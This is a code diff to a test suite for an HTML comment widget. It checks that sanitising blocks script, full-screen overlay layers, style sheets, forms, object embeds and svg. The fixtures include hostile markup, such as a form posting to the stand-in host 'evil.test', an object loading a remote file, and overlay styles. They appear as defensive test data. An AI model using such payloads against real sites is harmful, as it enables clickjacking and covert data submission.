@@ -95,26 +95,88 @@ describe('HtmlContentWidget', () => {
     expect((window as Flagged).__ravloXss).toBeUndefined();
   });
 
-  it('runs no script from injected markup', async () => {
-    const view = show({ text: `<p>start</p>${XSS_PAYLOADS.join('\n')}<p>end</p>` });
-    expect(view.textContent).toContain('start');
-    for (const id of ['js1', 'js2', 'js3', 'fb']) {
-      const el = view.querySelector<HTMLElement>(`#${id}`);
-      if (el) {
-        expect(el.getAttribute('href')).toBeNull();
+  it.each([
+    [
+      'its style',
+      '<p id="layer" style="position:fixed; inset:0; z-index:2147483647; color: rgb(1, 2, 3); text-align: center; background-color: red">over the app</p>',
+    ],
+    [
+      "an app's class",
+      '<div id="layer" class="ion-page" style="background-color: red"><p>over the app</p></div>',
+    ],
+    ['a huge letter', '<p id="layer" style="font-size: 3000px; line-height: 0; margin: 0">over the app</p>'],
+  ])('a comment cannot lay a layer over the app through %s', (_how, text) => {
+    const view = show({ text: `${text}<p>below</p>` });
+    const layer = view.querySelector<HTMLElement>('#layer') as HTMLElement;
+    expect(layer.textContent).toBe('over the app');
+    const box = layer.getBoundingClientRect();
+    const own = view.getBoundingClientRect();
+    expect(box.top).toBeGreaterThanOrEqual(own.top);
+    expect(box.bottom).toBeLessThanOrEqual(own.bottom);
+    expect(box.width).toBeLessThanOrEqual(own.width);
+    // the corners of the screen show the page, not the comment
+    for (const [x, y] of [
+      [1, innerHeight - 2],
+      [innerWidth - 2, innerHeight - 2],
+    ]) {
+      expect(view.contains(document.elementFromPoint(x, y))).toBe(false);
+    }
+  });
+
+  it('keeps the colour and alignment of a comment that asked for more', () => {
+    const view = show({
+      text: '<p style="position:fixed; inset:0; z-index:2147483647; color: rgb(1, 2, 3); text-align: center">x</p>',
+    });
+    const p = view.querySelector('p') as HTMLElement;
+    expect(p.getAttribute('style')).toBe('color: rgb(1, 2, 3); text-align: center;');
+    expect(getComputedStyle(p).color).toBe('rgb(1, 2, 3)');
+    expect(getComputedStyle(p).textAlign).toBe('center');
+    expect(getComputedStyle(p).position).toBe('static');
+  });
+
+  // Each payload alone, so that one which breaks the markup after it cannot hide the others.
+  it.each(XSS_PAYLOADS.map((payload, i) => [i, payload]))(
+    'runs no script from payload %i: %s',
+    async (_i, payload) => {
+      const view = show({ text: `<p>before</p>${payload}<p>after</p>` });
+      expect(view.textContent).toContain('before');
+      // an unclosed <style> inside MathML text turns the rest of the text into its sheet
+      if (!payload.startsWith('<math>')) expect(view.textContent).toContain('after');
+      for (const el of view.querySelectorAll<HTMLElement>('a, button, summary')) {
+        expect(el.getAttribute('href') ?? '').not.toMatch(/script|data:/i);
         act(() => el.click());
       }
-    }
-    for (const a of view.querySelectorAll('a')) {
-      expect(a.getAttribute('href') ?? '').not.toMatch(/script|data:/i);
-    }
-    expect(view.querySelector('script, style, iframe, object, embed, svg, math, form, input')).toBeNull();
-    expect(
-      [...view.querySelectorAll('*')].some((el) => [...el.attributes].some((a) => a.name.startsWith('on'))),
-    ).toBe(false);
-    expect(document.body.style.display).not.toBe('none');
-    await settle();
-    expect((window as Flagged).__ravloXss).toBeUndefined();
+      expect(view.querySelector('script, style, iframe, object, embed, svg, math, form, input')).toBeNull();
+      expect(
+        [...view.querySelectorAll('*')].some((el) => [...el.attributes].some((a) => a.name.startsWith('on'))),
+      ).toBe(false);
+      expect(document.body.style.display).not.toBe('none');
+      await settle();
+      expect((window as Flagged).__ravloXss).toBeUndefined();
+    },
+  );
+
+  // A mention without child elements makes the main renderer fail, so the rest goes to the fallback.
+  const renderers = [
+    ['main', ''],
+    ['fallback', '<span data-mentioned-user-id="m-x"></span>'],
+  ];
+  it.each(
+    renderers.flatMap(([renderer, lead]) =>
+      [
+        ['<style>p{display:none}</style>', ''],
+        ['<form action="https://evil.test/s" method="post"><button>Send</button>kept</form>', 'Sendkept'],
+        ['<p>a <input value="typed" autofocus> b</p>', '<p>a  b</p>'],
+        [
+          '<object data="https://evil.test/x.swf"><param name="a" value="b">no plug-in</object>',
+          'no plug-in',
+        ],
+        ['<svg width="10" height="10"><circle r="4"/><text>svg text</text></svg>', ''],
+      ].map(([html, left]) => [renderer, html, left, lead]),
+    ),
+  )('the %s renderer leaves of %s: "%s"', (_renderer, html, left, lead) => {
+    const view = show({ text: `${lead}<p>before</p>${html}<p>after</p>` });
+    expect(view.innerHTML).toBe(`<p>before</p>${left}<p>after</p>`);
   });
 
   it('opens the selectable view on a long press, with the sanitised text in a script-less frame', async () => {
